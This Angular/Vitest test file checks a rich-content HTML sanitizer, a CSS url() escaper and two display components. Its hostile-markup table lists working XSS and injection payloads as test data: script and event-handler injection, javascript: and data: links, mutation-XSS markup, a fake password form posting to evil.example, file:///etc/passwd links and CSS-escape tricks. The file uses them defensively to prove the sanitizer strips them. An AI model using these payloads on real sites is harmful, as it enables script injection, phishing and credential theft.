// @vitest-environment jsdom
import { provideZonelessChangeDetection } from '@angular/core';
import { afterEach, beforeAll, describe, expect, it, vi } from 'vitest';
import { LogService } from '../core/log.service';
import { LinkService } from '../links/link.service';
import { resolveComponentFiles } from '../testing/component-files';
import { RecordingLogger } from '../testing/recording-logger';
import { configureTestBed } from '../testing/test-bed';
import { cssUrl } from './css-url';
import { ImageComponent } from './image.component';
import { RawContentComponent } from './raw-content.component';
import { reducePermissions, reduceStyle, sanitizeRichContent, type ContentPolicy } from './rich-content';

// RawContentComponent keeps its styles in a separate file, and Angular's run-time compiler cannot
// create a component whose styleUrl is still unresolved.
beforeAll(() => resolveComponentFiles(import.meta.dirname));

/** Whatever hostile markup manages to run calls this. */
const ran = vi.fn();
// Inline handlers and script addresses look names up on the window, so the spy has to be a global
// to be reachable from markup.
(window as unknown as { pwned: () => void }).pwned = ran;
// Without this, one call would also fail the tests that follow, and the case that caused it would
// be hard to find.
afterEach(() => ran.mockClear());

/**
 * Used where the tests call the sanitizer directly. The component tests further down go through
 * the pipe, which takes its hosts from the settings.
 */
const POLICY: ContentPolicy = { videoHosts: ['www.youtube.com', 'player.vimeo.com'] };

/**
 * Setting innerHTML parses the cleaned text a second time, as a view does, so markup that turns
 * into something else on reparsing shows up here. The box is attached to the document because
 * frames load only when connected. Boxes stay there after a test, so the checks must search the
 * returned element and not the whole document.
 */
function shown(markup: string, policy = POLICY): HTMLElement {
  const host = document.createElement('div');
  host.innerHTML = sanitizeRichContent(markup, policy);
  document.body.append(host);
  return host;
}

/**
 * Load and error events arrive in later tasks, not while the markup is inserted, so a check made
 * at once would miss a handler that is still to run.
 */
const flush = () => new Promise((resolve) => setTimeout(resolve, 20));

/** Address schemes that may remain on a link: the ones the link processor opens. */
const LINK_SCHEMES = ['http:', 'https:', 'mailto:', 'tel:', 'sms:', 'maps:', 'geo:'];
/**
 * Written out here instead of being imported from the policy, so a case that gets another property
 * through fails until this list is changed too.
 */
const STYLES = ['color', 'background-color', 'text-align', 'font-weight', 'font-style', 'text-decoration'];
const PLAYBACK = ['autoplay', 'encrypted-media', 'picture-in-picture', 'fullscreen'];
const BANNED_ELEMENTS =
  'script, style, form, input, button, select, option, textarea, fieldset, datalist, output, object, embed, link, meta, base';

/** What the content policy promises of any cleaned markup, checked apart from how it keeps it. */
function expectHarmless(host: HTMLElement): void {
  expect(ran).not.toHaveBeenCalled();
  expect(host.querySelector(BANNED_ELEMENTS)).toBeNull();
  for (const element of host.querySelectorAll('*')) {
    for (const attribute of element.attributes) {
      // The first alternative covers every event handler by its prefix, so new event names need no
      // entry.
      expect(attribute.name).not.toMatch(/^on|^srcdoc$|^formaction$|^action$/);
      expect(attribute.value).not.toMatch(/^\s*(java|vb)script:/i);
    }
    const style = element.getAttribute('style');
    if (style !== null) {
      for (const declaration of style.split(';').filter((part) => part.trim() !== '')) {
        // Only the part up to the next colon lands in the value. That is enough for the check
        // below: a url() holding a script address still leaves its opening url( in front of that
        // colon.
        const [name, value] = declaration.split(':').map((part) => part.trim().toLowerCase());
        expect(STYLES).toContain(name);
        // A backslash is refused outright because CSS escapes can spell a word without its
        // letters: \75 rl( reads as url( to a style parser but would slip past the plain word.
        expect(value).not.toMatch(/url|expression|\\/);
      }
    }
    for (const name of ['href', 'xlink:href']) {
      const href = element.getAttribute(name);
      // The URL parser drops tabs and line breaks, so a script address split by a tab, which the
      // pattern above lets by, has the protocol javascript: here. The base gives relative values
      // such as 12 the protocol http:, which is allowed.
      if (href !== null) expect(LINK_SCHEMES).toContain(new URL(href, 'http://relative.invalid/').protocol);
    }
    // Pictures may carry their own data; on a frame or a video a data address could bring in a
    // whole document.
    if (element.tagName !== 'IMG') expect(element.getAttribute('src') ?? '').not.toMatch(/^data:/i);
  }
  for (const frame of host.querySelectorAll('iframe')) {
    const address = new URL(frame.getAttribute('src')!);
    expect([address.protocol, POLICY.videoHosts.includes(address.hostname)]).toEqual(['https:', true]);
    for (const feature of (frame.getAttribute('allow') ?? '').split(';').filter((part) => part.trim() !== '')) {
      // The whole entry must match, so a permission with an origin list, such as autoplay followed
      // by a star, does not pass.
      expect(PLAYBACK).toContain(feature.trim());
    }
  }
}

describe('the content policy', () => {
  // Pairs of a case name and its markup. The expected output is not given, since each case has to
  // meet the same general promises in expectHarmless. A new case needs only a pair here; markup
  // that tries to run something should call pwned, or the spy cannot notice it.
  const hostile: [string, string][] = [
    ['a style element', '<p>x</p><style>h1, .page-title { color: red !important }</style>'],
    ['a style element first', '<style>h1 { color: red }</style><p>x</p>'],
    ['a style element in SVG', '<svg><style>* { display: none }</style><circle r="2"></circle></svg>'],
    ['a fixed box over the app', '<div style="position:fixed;inset:0;z-index:99999;background:red">dekk</div>'],
    ['a background picture', '<p style="color:red;background-image:url(https://evil.example/x.png)">x</p>'],
    ['url() in an allowed property', '<p style="background-color: url(javascript:pwned())">x</p>'],
    ['an expression', '<p style="color: expression(pwned())">x</p>'],
    ['an escaped url()', '<p style="color: \\75 rl(https://evil.example/x)">x</p>'],
    ['a comment inside the name', '<p style="co/**/lor: red; top: 0; margin-top: -900px">x</p>'],
    ['a quote closing the value', '<p style="text-align: &quot;center;position:fixed&quot;">x</p>'],
    [
      'a log-in form',
      '<form action="https://evil.example/collect"><input type="password" name="p"><button>Logg inn</button></form>',
    ],
    ['loose form fields', '<input value="x"><select><option>1</option></select><textarea>t</textarea>'],
    ['a button with a script action', '<button formaction="javascript:pwned()">x</button>'],
    ['a frame of another host', '<iframe src="https://evil.example/embed/1"></iframe>'],
    [
      'a video frame asking for the camera',
      '<iframe src="https://www.youtube.com/embed/a" allow="camera; microphone; geolocation; autoplay *"></iframe>',
    ],
    ['a frame with a host in its user part', '<iframe src="https://www.youtube.com@evil.example/embed/a"></iframe>'],
    ['a video frame over http', '<iframe src="http://www.youtube.com/embed/a"></iframe>'],
    ['a frame with its own document', '<iframe srcdoc="<script>parent.pwned()</script>"></iframe>'],
    ['a frame of a script address', '<iframe src="javascript:pwned()"></iframe>'],
    ['a file link', '<a href="file:///etc/passwd">x</a>'],
    ['an intent link', '<a href="intent://scan/#Intent;scheme=zxing;end">x</a>'],
    ['an external link to a script with a tab', '<a class="xq-external-url" href="java&#x09;script:pwned()">x</a>'],
    ['an external link to an intent', '<a class="xq-external-url" href="intent://x#Intent;end">x</a>'],
    ['a shared file', '<a class="xq-share-url" href="file:///sdcard/x">x</a>'],
    ['a document from the device', '<a class="xq-insert-file" href="file:///sdcard/x.pdf">x</a>'],
    ['an SVG link to a file', '<svg><a xlink:href="file:///etc/passwd"><text>x</text></a></svg>'],
    ['a script link', '<a href="javascript:pwned()">x</a>'],
    ['a data page link', '<a href="data:text/html,<script>pwned()</script>">x</a>'],
    ['a picture that runs a handler', '<img src="x" onerror="pwned()">'],
    ['a script', '<script>pwned()</script>'],
    ['an SVG handler', '<svg onload="pwned()"></svg>'],
    ['a handler on text', '<div onclick="pwned()" onmouseover="pwned()">x</div>'],
    ['a video from data and a script poster', '<video src="data:text/html,x" poster="javascript:pwned()"></video>'],
    [
      'markup that changes when parsed again',
      '<math><mtext><table><mglyph><style><img src=x onerror=pwned()></style></mglyph></table></mtext></math>',
    ],
    ['plug-ins', '<object data="javascript:pwned()"></object><embed src="javascript:pwned()">'],
    [
      'page-wide elements',
      '<link rel="stylesheet" href="https://evil.example/x.css"><meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">',
    ],
  ];

  it.each(hostile)('%s changes nothing beyond the content', async (_name, markup) => {
    const host = shown(markup);
    // The wait has to come before the checks, as expectHarmless reads the spy first and would
    // otherwise pass too early.
    await flush();
    expectHarmless(host);
  });

  it('keeps everything the editors use', () => {
    const markup = [
      '<h2>Tittel</h2><ul><li>en</li></ul><ol><li>to</li></ol>',
      '<p class="ql-align-center">midt</p><p class="ql-align-right">høyre</p><p class="ql-align-justify">blokk</p>',
      '<a class="xq-email-url" href="post@virelo.no" data-subject="Spørsmål" data-body="Hei">mail</a>',
      '<a class="xq-map-url" href="Oslo: Storgata 12">kart</a>',
      '<a class="xq-phone-url" href="+47 22 33 44 55">ring</a>',
      '<a class="xq-link-to-page" href="12"><span>Om oss</span></a>',
      '<a class="xq-raw-url" href="/insta/feed">insta</a>',
      '<a class="xq-external-url" href="www.example.org/blogg">blogg</a>',
      '<a class="xq-insert-file" href="https://x.no/a.pdf">pdf</a>',
      '<a href="https://example.org">vanlig</a>',
      '<img src="https://x.no/a.jpg" alt="a"><img src="data:image/png;base64,iVBORw0KGgo=">',
      '<video src="https://x.no/v.mp4" controls></video>',
      '<iframe src="https://www.youtube.com/embed/abc" allow="autoplay; encrypted-media; picture-in-picture; fullscreen" allowfullscreen></iframe>',
      '<iframe src="https://player.vimeo.com/video/1"></iframe>',
      '<p style="color: #034b45; background-color: rgb(255, 250, 200); text-align: center; font-weight: 700; font-style: italic; text-decoration: underline">farget</p>',
    ].join('');
    // expectHarmless is not used on this sample: the map link's href, Oslo: Storgata 12, parses as
    // an address with the scheme oslo:, which is not among the link schemes.
    const host = shown(markup);
    // One heading and one item from each of the two lists.
    expect(host.querySelectorAll('h2, ul li, ol li')).toHaveLength(3);
    expect([...host.querySelectorAll('p[class]')].map((p) => p.className)).toEqual([
      'ql-align-center',
      'ql-align-right',
      'ql-align-justify',
    ]);
    const mail = host.querySelector('a.xq-email-url')!;
    expect([mail.getAttribute('href'), mail.getAttribute('data-subject'), mail.getAttribute('data-body')]).toEqual([
      'post@virelo.no',
      'Spørsmål',
      'Hei',
    ]);
    // The xq- links hold whatever the link processor reads, such as a mail address, a place, a
    // phone number or a page id, so their values have to come through unchanged and not rewritten
    // as URLs.
    expect([...host.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual([
      'post@virelo.no',
      'Oslo: Storgata 12',
      '+47 22 33 44 55',
      '12',
      '/insta/feed',
      'www.example.org/blogg',
      'https://x.no/a.pdf',
      'https://example.org',
    ]);
    expect(host.querySelector('a.xq-link-to-page > span')).not.toBeNull();
    // One picture has a web address and the other a data address; both stay.
    expect(host.querySelectorAll('img')).toHaveLength(2);
    expect(host.querySelector('video')!.getAttribute('src')).toBe('https://x.no/v.mp4');
    expect([...host.querySelectorAll('iframe')].map((frame) => frame.getAttribute('src'))).toEqual([
      'https://www.youtube.com/embed/abc',
      'https://player.vimeo.com/video/1',
    ]);
    expect(host.querySelector('iframe')!.getAttribute('allow')).toBe(
      'autoplay; encrypted-media; picture-in-picture; fullscreen',
    );
    // Compared as a whole text, so the order of the declarations, the separator and the missing
    // semicolon at the end are all part of what is promised.
    expect(host.querySelector('p[style]')!.getAttribute('style')).toBe(
      'color: #034b45; background-color: rgb(255, 250, 200); text-align: center; font-weight: 700; font-style: italic; text-decoration: underline',
    );
  });

  it('frames the hosts that the deployment names, and no others', () => {
    const frames =
      '<iframe src="https://www.youtube.com/embed/a"></iframe><iframe src="https://video.example/1"></iframe>';
    // The same two frames go through each policy, so the result can differ only by the host list.
    // The second policy leaves YouTube out, which shows that no host is allowed apart from those
    // named.
    const sources = (policy: ContentPolicy) =>
      [...shown(frames, policy).querySelectorAll('iframe')].map((frame) => new URL(frame.src).hostname);
    expect(sources(POLICY)).toEqual(['www.youtube.com']);
    expect(sources({ videoHosts: ['video.example'] })).toEqual(['video.example']);
  });

  it.each([
    ['position:fixed; color: red', 'color: red'],
    ['COLOR: Red; Font-Weight: bold', 'color: Red; font-weight: bold'],
    ['background: red; background-color: blue', 'background-color: blue'],
    ['color: url(x); font-style: italic', 'font-style: italic'],
    ['color: expression(alert(1))', ''],
    ['color: "red"', ''],
    ['color:', ''],
    ['width: 100vw; height: 100vh', ''],
  ])('style "%s" becomes "%s"', (style, reduced) => {
    // Names are put in lower case while values keep theirs: COLOR: Red becomes color: Red. A
    // refused declaration goes alone and its neighbours stay. The background shorthand is refused
    // even with a plain colour, although background-color is allowed. When nothing is left the
    // result is an empty text.
    expect(reduceStyle(style)).toBe(reduced);
  });

  it.each([
    ['camera; microphone; geolocation', ''],
    [
      'autoplay; encrypted-media; picture-in-picture; fullscreen',
      'autoplay; encrypted-media; picture-in-picture; fullscreen',
    ],
    ["Autoplay 'src' https://evil.example; clipboard-read; usb", 'autoplay'],
    ['fullscreen; fullscreen', 'fullscreen'],
  ])('frame permissions "%s" become "%s"', (allow, reduced) => {
    // An entry is cut down to its lower-case feature name, so Autoplay with an origin list becomes
    // plain autoplay. Features off the list are dropped, and a repeated one is kept once.
    expect(reducePermissions(allow)).toBe(reduced);
  });
});

describe('cssUrl', () => {
  it.each([
    ['a quote and a parenthesis', 'x.jpg") ; background: url("https://evil/'],
    ['a backslash before the quote', 'x.jpg\\"); color: red; --a: ("'],
    ['a new line', 'x.jpg"\n}body{display:none}'],
  ])('an address with %s stays inside one url()', (_name, address) => {
    const box = document.createElement('div');
    // Gives the text to a style parser as well: whatever the address holds, it may set at most
    // this one property, and color must stay empty.
    box.style.backgroundImage = cssUrl(address);
    // One quoted string: nothing after it but the closing parenthesis.
    const value = cssUrl(address);
    expect(value.startsWith('url("')).toBe(true);
    // Cuts off the five characters of the opening url(" and the two of the closing "), then looks
    // for a double quote with no backslash before it, which would end the string early.
    expect(value.slice(5, -2)).not.toMatch(/(^|[^\\])"/);
    expect(value.endsWith('")')).toBe(true);
    expect(box.style.color).toBe('');
    expect(box.style.length).toBeLessThanOrEqual(1);
  });
});

describe('app-image and app-raw-content', () => {
  function setUp() {
    const handled: Element[] = [];
    const links = {
      // The comma expression records the element and then yields the result object, so handled
      // lists what was tapped, in order, while the component still gets an answer to pass on to
      // handleResult.
      processHTLMElement: (element: Element) => (handled.push(element), { status: true, type: 'internal' }),
      handleResult: vi.fn(),
      // Looks upward from the tapped element, so a span inside a link counts as the link. The
      // class attribute has to begin with xq-.
      isLink: (element: Element) => element.closest('a[class^="xq-"]') !== null,
    };
    // Without zones, setting an input schedules the change detection itself, and whenStable waits
    // for it. That is why rawContent below never calls detectChanges.
    const bed = configureTestBed([
      provideZonelessChangeDetection(),
      { provide: LinkService, useValue: links },
      { provide: LogService, useValue: new RecordingLogger() },
    ]);
    return { bed, links, handled };
  }

  it.each([
    ['an address', 'https://x.no/a.jpg', false, 'img', 'https://x.no/a.jpg'],
    ['a JSON record with url', '{"url":"https://x.no/b.jpg","thumb":"t.jpg"}', false, 'img', 'https://x.no/b.jpg'],
    ['broken JSON', '{"url":', false, 'img', null],
    ['nothing', '', false, 'img', null],
    ['a background', 'https://x.no/c.jpg', true, '.backgroundImage', 'url("https://x.no/c.jpg")'],
  ])('shows %s', async (_name, src, background, selector, expected) => {
    const { bed } = setUp();
    const fixture = bed.createComponent(ImageComponent);
    fixture.componentRef.setInput('src', src);
    fixture.componentRef.setInput('backgroundImage', background);
    fixture.detectChanges();
    await fixture.whenStable();
    const element = fixture.nativeElement as HTMLElement;
    const shownElement = element.querySelector(selector) as HTMLElement | null;
    // Broken JSON and an empty source must leave no img at all, not one with an empty address.
    if (expected === null) {
      expect(element.querySelector('img')).toBeNull();
      return;
    }
    expect(background ? shownElement!.style.backgroundImage : shownElement!.getAttribute('src')).toBe(expected);
    // A background is drawn through a style and has no alt to check.
    if (!background) expect(shownElement!.getAttribute('alt')).toBe('Bilde');
  });

  async function rawContent(markup: string) {
    const t = setUp();
    const fixture = t.bed.createComponent(RawContentComponent);
    // Has to be set before the first rendering, because the component copies its content once in
    // ngOnInit and shows that copy from then on.
    fixture.componentRef.setInput('content', markup);
    await fixture.whenStable();
    return { ...t, fixture, element: fixture.nativeElement as HTMLElement };
  }

  it('hands taps to the link processor, lets videos be and shows cleaned markup once', async () => {
    const { fixture, element, links, handled } = await rawContent(
      '<p><a class="xq-link-to-page" href="12"><span>Om oss</span></a></p><video src="https://x.no/v.mp4"></video><img src=x onerror="pwned()">',
    );
    await flush();
    expect(ran).not.toHaveBeenCalled();

    const word = element.querySelector('span')!;
    // It must bubble to reach the listener on the box around the content, and be cancelable, or
    // preventDefault would have no effect and defaultPrevented would stay false.
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    word.dispatchEvent(click);
    expect(click.defaultPrevented).toBe(true);
    // The processor gets the innermost element that was tapped, here the span, and not the link
    // around it.
    expect(handled).toEqual([word]);
    expect(links.handleResult).toHaveBeenCalledWith({ status: true, type: 'internal' });

    const videoClick = new MouseEvent('click', { bubbles: true, cancelable: true });
    element.querySelector('video')!.dispatchEvent(videoClick);
    // The component returns for a video before it prevents the default or calls the processor, so
    // the player's own controls keep working and handled still has its single entry.
    expect(videoClick.defaultPrevented).toBe(false);
    expect(handled).toHaveLength(1);

    // The input changes after ngOnInit, so the copy, and with it the view, keeps the first text.
    fixture.componentRef.setInput('content', '<p>ny</p>');
    await fixture.whenStable();
    expect(element.textContent).toContain('Om oss');
  });

  it('shows its markup under the deployment policy: video frames of the default hosts only, no styles or forms', async () => {
    const { element } = await rawContent(
      [
        '<iframe src="https://www.youtube.com/embed/a" allow="camera; autoplay"></iframe>',
        '<style>h1 { color: red }</style>',
        '<iframe src="https://player.vimeo.com/video/1"></iframe>',
        '<iframe src="https://video.example/1"></iframe>',
        '<form><input type="password"></form>',
        '<p style="position: fixed; color: red">x</p>',
      ].join(''),
    );
    expect([...element.querySelectorAll('iframe')].map((frame) => new URL(frame.src).hostname)).toEqual([
      'www.youtube.com',
      'player.vimeo.com',
    ]);
    // Of camera and autoplay only the second is a playback permission, so the frame stays with its
    // request cut down.
    expect(element.querySelector('iframe')!.getAttribute('allow')).toBe('autoplay');
    expect(element.querySelector('style, form, input')).toBeNull();
    expect(element.querySelector('p')!.getAttribute('style')).toBe('color: red');
  });

  // The last value tells whether the click gets past the component. An anchor without an xq- class
  // is no link to isLink, so its click goes on to the card, although its default action is
  // prevented like the others.
  it.each([
    ['a link', 'a.xq-link-to-page span', false],
    ['plain text', 'p.text', true],
    ['an anchor without a link class', 'a.plain', true],
  ])('a tap on %s reaches the card around the content: %s', async (_name, selector, reachesCard) => {
    const { element } = await rawContent(
      '<p class="text">Les <a class="xq-link-to-page" href="12"><span>mer</span></a> og <a class="plain" href="https://x.no">her</a></p>',
    );
    const card = vi.fn();
    // The listener sits on the component's host element, outside the box that handles the taps,
    // just as a card around the content would. Stopping the event at that box is what keeps a
    // link's tap from arriving here.
    element.addEventListener('click', card);
    element.querySelector(selector)!.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
    expect(card).toHaveBeenCalledTimes(reachesCard ? 1 : 0);
  });
});
